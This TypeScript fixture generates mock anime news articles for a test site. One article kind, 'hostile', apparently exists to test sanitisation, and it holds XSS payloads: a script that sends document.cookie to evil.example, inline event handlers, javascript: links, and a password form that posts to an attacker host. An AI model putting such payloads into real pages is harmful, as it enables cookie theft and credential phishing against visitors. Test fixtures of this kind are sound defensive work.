import { SeededRandom } from '../site/seededRandom';

export const newsCategories = ['news', 'trailers', 'reviews'] as const;
export type NewsCategory = (typeof newsCategories)[number];

/** The category label each list item carries. */
const labels: Record<NewsCategory, string> = { news: 'News', trailers: 'Trailer', reviews: 'Review' };

/** Kinds of article body a screen must cope with; each has one article on page 1 of "news". */
export type ArticleKind =
  /** A YouTube player iframe 560 by 315. */
  | 'youtubeSized'
  /** An iframe with only a width (400). */
  | 'widthOnly'
  /** A YouTube player iframe without width or height. */
  | 'unsized'
  /** A picture and a video source (elements with "src" that are not players). */
  | 'pictures'
  /** Script, inline event handlers and "javascript:" links. */
  | 'hostile'
  /** A page without the article body element. */
  | 'noBody'
  | 'plain'
  /** A body of about 5 MB: thousands of paragraphs with headings, emphasis and a picture now and then. */
  | 'huge';

export interface NewsArticle {
  id: number;
  category: NewsCategory;
  title: string;
  slug: string;
  /** As the site writes it; null where the list item has no date. */
  date: string | null;
  /** Whether the list item has a picture. */
  hasPicture: boolean;
  kind: ArticleKind;
}

export const itemsPerPage = 10;
const articlesPerCategory = 34;

const shows = [
  'Kage no Tsubasa',
  'Hoshi to Kaze',
  'Starlit Orchestra',
  'The Iron Garden',
  'Yume no Shiro',
  'Moonlit Frontier',
  'Paper Comet',
  'Tsuki no Michi',
];
const headlines: Record<NewsCategory, string[]> = {
  news: [
    '{show} Season 2 Announced',
    '{show} Gets a Movie in {year}',
    'Studio Behind {show} Opens New Branch',
    '{show} Tops the Weekly Ranking',
    'Cast of {show} Grows',
  ],
  trailers: [
    'New Trailer for {show} Shows the Opening',
    '{show} Teaser: "The Last Signal"',
    'Second Trailer of {show} & Its Theme Song',
    '{show} Character Trailer',
  ],
  reviews: ['Review: {show} Episode {episode}', 'Review: Is {show} Worth Your Time?', '{show} – Final Episode Review'],
};
const months = ['Jan', 'Feb', 'Mar', 'Apr', 'May', 'Jun', 'Jul', 'Aug', 'Sep', 'Oct', 'Nov', 'Dec'];

/** The first articles of page 1 of "news", in this order, one of each kind. */
export const specimenKinds: ArticleKind[] = [
  'youtubeSized',
  'widthOnly',
  'unsized',
  'pictures',
  'hostile',
  'noBody',
  'plain',
  'huge',
];

/** How long the huge article's body is, at least, in characters (all of them ASCII: as many bytes). */
export const hugeBodyLength = 5 * 1024 * 1024;

const hugeSentences = [
  'The studio answered every question about the new season in a long evening stream.',
  'Fans lined up for hours to see the first episode on the big screen.',
  'Its director spoke about the storyboards that were drawn again from the start.',
  'The music was recorded with a full orchestra over three weekends.',
  'A limited edition of the novel comes with a booklet of early sketches.',
  'Critics praised the pacing of the middle chapters and the quiet ending.',
  'The voice cast read the script together before a single line was recorded.',
  'Merchandise sold out within minutes of the shop opening its doors.',
];

/**
 * The body of the huge article: numbered paragraphs of plain sentences, a
 * heading every 40 paragraphs, emphasis and a link in every paragraph, and a
 * picture every 150, until the body is at least `hugeBodyLength` long.
 */
function hugeBody(article: NewsArticle, origin: string): string {
  const parts: string[] = [];
  let length = 0;
  for (let index = 0; length < hugeBodyLength; index += 1) {
    const sentences = [0, 1, 2, 3, 4].map((at) => hugeSentences[(index * 3 + at) % hugeSentences.length]).join(' ');
    let part = `<p><strong>Part ${index + 1}.</strong> ${sentences} <em>Read on</em> or <a href="${origin}/news/news">see the other news</a>.</p>`;
    if (index % 40 === 0) part = `<h2>Chapter ${index / 40 + 1}</h2>${part}`;
    if (index % 150 === 75)
      part += `<p><img src="${origin}/images/${article.id}.svg" alt="Still ${index}" width="600" height="338"></p>`;
    parts.push(part);
    length += part.length;
  }
  return parts.join('\n');
}

function siteDate(ms: number): string {
  const date = new Date(ms);
  return `${months[date.getUTCMonth()]} ${date.getUTCDate()}, ${date.getUTCFullYear()}`;
}

function slugOf(title: string): string {
  return title
    .toLowerCase()
    .replace(/[^a-z0-9]+/g, '-')
    .replace(/^-|-$/g, '');
}

/**
 * The news site's articles, newest first in each category. Some list items
 * have no picture (every seventh) or no date (every ninth); page 1 of "news"
 * opens with one article of every body kind.
 */
export function generateArticles(nowMs: number, seed = 4111): NewsArticle[] {
  const random = new SeededRandom(seed);
  const year = new Date(nowMs).getUTCFullYear();
  const articles: NewsArticle[] = [];
  let id = 5000;
  newsCategories.forEach((category) => {
    for (let index = 0; index < articlesPerCategory; index += 1) {
      id += random.int(1, 9);
      const title = random
        .pick(headlines[category])
        .replace('{show}', random.pick(shows))
        .replace('{year}', String(year + 1))
        .replace('{episode}', String(random.int(1, 12)));
      const kind = category === 'news' && index < specimenKinds.length ? specimenKinds[index]! : 'plain';
      const numbered = `${title} (${id})`;
      articles.push({
        id,
        category,
        title: numbered,
        slug: slugOf(numbered),
        date: (index + 1) % 9 === 0 ? null : siteDate(nowMs - index * 5 * 3600_000),
        hasPicture: (index + 1) % 7 !== 0,
        kind,
      });
    }
  });
  return articles;
}

/** Where an article is, relative to the site's base address. */
export const articleLink = (article: NewsArticle) => `news/${article.id}/${article.slug}`;

export const categoryLabel = (category: NewsCategory) => labels[category];

/** The inner markup of an article's body, by kind; `origin` is the site's own address. */
export function articleBody(article: NewsArticle, origin: string): string {
  const paragraph = `<p>${article.kind === 'plain' ? 'The' : 'This'} story of <strong>${article.slug.split('-').slice(0, 3).join(' ')}</strong> continues, as the studio shared on its site.</p>`;
  const picture = `${origin}/images/${article.id}.svg`;
  switch (article.kind) {
    case 'youtubeSized':
      return `${paragraph}<iframe width="560" height="315" src="https://www.youtube.com/embed/dQw4w9WgXcQ" title="YouTube video player" frameborder="0" allowfullscreen></iframe><p>Watch the full trailer above.</p>`;
    case 'widthOnly':
      return `${paragraph}<iframe width="400" src="${origin}/embed/${article.id}" frameborder="0"></iframe>`;
    case 'unsized':
      return `${paragraph}<iframe src="https://www.youtube.com/embed/M7lc1UVf-VE"></iframe>`;
    case 'pictures':
      return `${paragraph}<p><img src="${picture}" alt="Key visual" width="600" height="338"></p><video controls><source src="${origin}/embed/${article.id}.mp4" type="video/mp4"></video>`;
    case 'hostile':
      return [
        paragraph,
        '<script>document.title = "owned"; fetch("https://evil.example/steal?c=" + document.cookie);</script>',
        `<img src="${origin}/images/missing.svg" onerror="alert('img')" alt="broken">`,
        '<p onclick="alert(\'p\')" onmouseover="alert(\'hover\')">Tap here for more.</p>',
        '<a href="javascript:alert(\'link\')">Read the full story</a>',
        '<a href="JaVaScRiPt:alert(1)" target="_blank">Mixed-case link</a>',
        '<iframe src="javascript:alert(\'frame\')"></iframe>',
        '<form action="https://evil.example/login"><input name="password" type="password"></form>',
        '<style>body { display: none; }</style>',
      ].join('');
    case 'huge':
      return hugeBody(article, origin);
    case 'noBody':
    case 'plain':
      return `${paragraph}<p>More details are expected next week.</p>${article.id % 3 === 0 ? '<iframe width="560" height="315" src="https://www.youtube.com/embed/aqz-KE-bpKQ" allowfullscreen></iframe>' : ''}`;
  }
}
